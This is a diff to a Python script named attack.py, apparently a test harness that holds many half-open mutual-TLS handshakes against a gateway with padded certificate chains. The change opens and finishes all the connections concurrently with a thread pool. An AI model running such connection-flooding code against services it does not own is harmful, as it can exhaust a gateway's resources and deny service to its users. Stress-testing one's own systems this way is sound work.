@@ -32,6 +32,7 @@ attack.py chain CA_CRT CA_KEY OUT EXTRA [PAD]
     bytes; else followed by EXTRA unrelated certificates) and OUT.key.
     Prints "certs N bytes M": what the client presents, DER.
 """
+import concurrent.futures
 import datetime
 import os
 import selectors
@@ -158,23 +159,31 @@ def half(port, ca, cert, key, sources, per, ready, done):
     ctx.options |= ssl.OP_NO_TICKET
     ctx.load_verify_locations(ca)
     ctx.load_cert_chain(cert, key)
-    held = []
-    for source in sources.split(","):
-        for _ in range(int(per)):
-            try:
-                held.append(half_open(ctx, port, source))
-            except (ssl.SSLError, OSError, StopIteration) as e:
-                print(f"not held: {e!r}", flush=True)
-    print(f"held {len(held)}", flush=True)
-    open(ready, "w").close()
-    while not os.path.exists(done):
-        time.sleep(0.01)
-    finished = 0
-    for h in held:
+    # All at once, as many masters would: one after another, the first could
+    # reach the gateway's whole-handshake deadline on a busy host before the
+    # last one began.
+    def try_open(source):
         try:
-            finished += half_finish(*h)
+            return half_open(ctx, port, source)
+        except (ssl.SSLError, OSError, StopIteration) as e:
+            print(f"not held: {e!r}", flush=True)
+            return None
+
+    def try_finish(h):
+        try:
+            return half_finish(*h)
         except (ssl.SSLError, OSError) as e:
             print(f"not finished: {e!r}", flush=True)
+            return False
+
+    wanted = [source for source in sources.split(",") for _ in range(int(per))]
+    with concurrent.futures.ThreadPoolExecutor(len(wanted)) as pool:
+        held = [h for h in pool.map(try_open, wanted) if h is not None]
+        print(f"held {len(held)}", flush=True)
+        open(ready, "w").close()
+        while not os.path.exists(done):
+            time.sleep(0.01)
+        finished = sum(pool.map(try_finish, held))
     print(f"finished {finished}", flush=True)
 
 
